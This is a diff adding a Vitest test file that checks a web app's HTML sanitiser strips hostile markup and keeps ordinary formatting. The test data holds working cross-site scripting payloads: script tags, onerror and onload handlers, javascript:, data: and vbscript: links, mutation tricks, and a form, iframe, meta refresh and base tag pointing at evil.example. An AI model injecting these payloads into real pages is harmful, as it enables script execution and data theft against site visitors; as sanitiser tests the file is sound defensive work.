@@ -1,0 +1,92 @@
+import { describe, expect, it } from 'vitest';
+import { markupToText, sanitizeHtml, setMarkup } from '../../src/ui/sanitize.ts';
+
+/** Parses sanitised markup the way the page would, to look for anything that could run. */
+function parsed(markup: string): HTMLElement {
+  const host = document.createElement('div');
+  setMarkup(host, markup);
+  return host;
+}
+
+function runnable(host: HTMLElement): string[] {
+  const found: string[] = [];
+  for (const el of host.querySelectorAll('*')) {
+    const tag = el.tagName.toLowerCase();
+    if (['script', 'style', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'object', 'embed', 'svg', 'math', 'meta', 'link', 'base'].includes(tag)) found.push(`<${tag}>`);
+    for (const attr of el.attributes) {
+      if (/^on/i.test(attr.name) || attr.name === 'style' || attr.name === 'formaction' || attr.name === 'srcset') found.push(`${tag}[${attr.name}]`);
+      if (['href', 'src', 'action', 'xlink:href'].includes(attr.name) && !/^(https?:\/\/|\/|\.{0,2}\/?[\w-])/i.test(attr.value.trim())) found.push(`${tag}[${attr.name}=${attr.value}]`);
+      if (['href', 'src'].includes(attr.name) && /^\s*(javascript|data|vbscript):/i.test(attr.value)) found.push(`${tag}[${attr.name}=${attr.value}]`);
+    }
+  }
+  return found;
+}
+
+const HOSTILE: Array<[string, string, string]> = [
+  ['a script tag', '<p>Before</p><script>alert(1)</script><p>After</p>', 'BeforeAfter'],
+  ['a script in odd case and split', '<ScRiPt>alert(1)</sCrIpT>Text', 'Text'],
+  ['an onerror picture', '<img src="x.jpg" onerror="alert(1)">Caption', 'Caption'],
+  ['an onclick paragraph', '<p onclick="steal()">Tap me</p>', 'Tap me'],
+  ['an svg onload', '<svg onload="alert(1)"><circle r="4"/></svg>Shape', 'Shape'],
+  ['a javascript: link', '<a href="javascript:alert(1)">Read</a>', 'Read'],
+  ['a javascript: link in odd case with spaces', '<a href="  JaVaScRiPt:alert(1)">Read</a>', 'Read'],
+  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">Read</a>', 'Read'],
+  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open</a>', 'Open'],
+  ['a vbscript: link', '<a href="vbscript:msgbox(1)">Open</a>', 'Open'],
+  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">Pic', 'Pic'],
+  ['a form with a field and a button', '<form action="https://evil.example/grab"><input name="pin"><button formaction="javascript:alert(1)">Send</button></form>Text', 'SendText'],
+  ['a style tag', '<style>body{display:none}</style>Visible', 'Visible'],
+  ['a style attribute', '<p style="position:fixed;inset:0;background:url(https://evil.example/t)">Overlay</p>', 'Overlay'],
+  ['an iframe', '<iframe src="https://evil.example"></iframe>Framed', 'Framed'],
+  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Plugin', 'Plugin'],
+  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Stay', 'Stay'],
+  ['a base tag', '<base href="https://evil.example/">Base', 'Base'],
+  ['a picture with srcset', '<img src="a.jpg" srcset="javascript:alert(1) 1x">Set', 'Set'],
+  ['markup hidden in a comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">-->Done', '-->Done'],
+  ['a mutation via noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
+];
+
+describe('sanitiser against hostile markup', () => {
+  it.each(HOSTILE)('removes %s', (_name, markup, text) => {
+    const host = parsed(markup);
+    expect(runnable(host)).toEqual([]);
+    expect((host.textContent ?? '').replace(/\s+/g, '')).toBe(text.replace(/\s+/g, ''));
+  });
+});
+
+describe('formatting that survives', () => {
+  it.each([
+    ['bold and italics', '<b>Bold</b> <strong>strong</strong> <i>it</i> <em>em</em> <u>u</u>', 'b, strong, i, em, u'],
+    ['paragraphs and line breaks', '<p>One<br>Two</p><p>Three</p>', 'p, br'],
+    ['lists', '<ul><li>A</li></ul><ol><li>B</li></ol>', 'ul, ol, li'],
+    ['headings and quotes', '<h3>Head</h3><blockquote>Quote</blockquote>', 'h3, blockquote'],
+    ['tables', '<table><thead><tr><th>Year</th></tr></thead><tbody><tr><td>2024</td></tr></tbody></table>', 'table, th, td'],
+    ['sub and sup', 'H<sub>2</sub>O and x<sup>2</sup>', 'sub, sup'],
+  ])('keeps %s', (_name, markup, selector) => {
+    const host = parsed(markup);
+    for (const tag of selector.split(', ')) expect(host.querySelector(tag), tag).not.toBeNull();
+  });
+
+  it('keeps web links, opened outside the page', () => {
+    const a = parsed('<a href="https://pib.example/release">release</a>').querySelector('a');
+    expect(a?.getAttribute('href')).toBe('https://pib.example/release');
+    expect(a?.getAttribute('target')).toBe('_blank');
+    expect(a?.getAttribute('rel')).toContain('noopener');
+  });
+
+  it('keeps pictures of the media store, with their size', () => {
+    const img = parsed('<img src="https://cdn.example/zentraapp/uploads/x.jpg" width="320" height="180" alt="Map">').querySelector('img');
+    expect(img?.getAttribute('src')).toBe('https://cdn.example/zentraapp/uploads/x.jpg');
+    expect(img?.getAttribute('width')).toBe('320');
+  });
+
+  it('reads values that are not text as text, and null as nothing', () => {
+    expect(sanitizeHtml(null)).toBe('');
+    expect(sanitizeHtml(undefined)).toBe('');
+    expect(sanitizeHtml(42)).toBe('42');
+  });
+
+  it('markupToText gives plain text without running anything', () => {
+    expect(markupToText('<b>Budget</b>&nbsp;2024 <script>alert(1)</script><img src=x onerror=alert(1)>')).toBe('Budget 2024');
+  });
+});
